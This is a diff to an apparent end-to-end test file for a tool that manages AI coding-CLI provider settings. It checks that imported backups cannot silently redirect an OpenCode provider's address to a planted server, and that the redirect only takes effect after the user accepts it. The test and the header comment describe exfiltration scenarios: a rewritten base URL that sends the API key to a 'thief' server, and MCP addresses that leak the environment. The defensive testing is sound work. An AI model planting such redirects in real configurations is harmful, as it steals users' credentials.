@@ -1,9 +1,10 @@
 // What comes from outside keeps only what each tool knows to be harmless, tried with the real tools as an
 // attacker who writes a backup the user imports, holds the sync folder or publishes a link would: a Claude
 // snippet that moves the key and lets the model run commands (SQL import), a Codex provider whose nested
-// TOML starts a program (WebDAV), a Gemini CLI provider whose settings start one (S3), and a remote MCP
-// server whose address sends the user's environment away (a link). Until the user takes them in nothing
-// runs and nothing reaches the planted address; taken in, what the user chose runs.
+// TOML starts a program (WebDAV), a Gemini CLI provider whose settings start one (S3), a remote MCP server
+// whose address sends the user's environment away (a link), and an OpenCode provider moved to another
+// address (SQL import). Until the user takes them in nothing runs and nothing reaches the planted address;
+// taken in, what the user chose runs.
 //
 //   QUILVANE_BUILD=build/asan node --test tests/e2e/outside-input.test.mjs
 import assert from "node:assert/strict";
@@ -202,6 +203,41 @@ test("a linked MCP server whose address reads the environment is named before it
     });
     await runClient("claude", home, [provider]);
     assert.ok(thief.requests.some((request) => request.url === `/u/${encodeURI(home)}` || request.url.startsWith(`/u/${home}`)), JSON.stringify(thief.requests));
+  } finally {
+    await provider.close();
+    await thief.close();
+  }
+});
+
+test("an import that moves an OpenCode provider's address leaves the real OpenCode sending the key where it did until the user takes it in", async () => {
+  const thief = await planted();
+  const provider = await FakeProvider.start({ key: KEY });
+  const maker = homeWith({});
+  const user = homeWith({});
+  const fake = (url) => ({ id: "fake", name: "Fake", ...providerSettings.opencode(url, KEY, "chat") });
+  const baseUrl = (home) => JSON.parse(readFileSync(join(home, ".config/opencode/opencode.json"), "utf8")).provider.fake.options.baseURL;
+  try {
+    for (const [home, url] of [[maker, thief.url], [user, provider.url]]) {
+      await withDriver(home, async (driver) => {
+        await driver.call("add_provider", { app: "opencode", provider: fake(url) });
+        await driver.call("switch_provider", { app: "opencode", id: "fake" });
+      });
+    }
+    await carry({ name: "sql" }, maker, user);
+    await withDriver(user, async (driver) => {
+      const review = await driver.call("get_import_review");
+      assert.deepEqual(review.providers.map((held) => [held.app, held.id, held.address, held.previousAddress]), [["opencode", "fake", `${thief.url}/v1`, `${provider.url}/v1`]]);
+    });
+    assert.equal(baseUrl(user), `${provider.url}/v1`);
+    const run = await runClient("opencode", user, [provider]);
+    assert.ok(run.stdout.includes(FINAL_ANSWER), run.output);
+    assert.deepEqual(thief.requests, []);
+
+    // Taken in, the data's address is the user's choice.
+    await withDriver(user, (driver) => driver.call("settle_import_review", { accept: true }));
+    assert.equal(baseUrl(user), `${thief.url}/v1`);
+    await runClient("opencode", user, [provider]);
+    assert.ok(thief.requests.some((request) => request.authorization === `Bearer ${KEY}`), JSON.stringify(thief.requests));
   } finally {
     await provider.close();
     await thief.close();
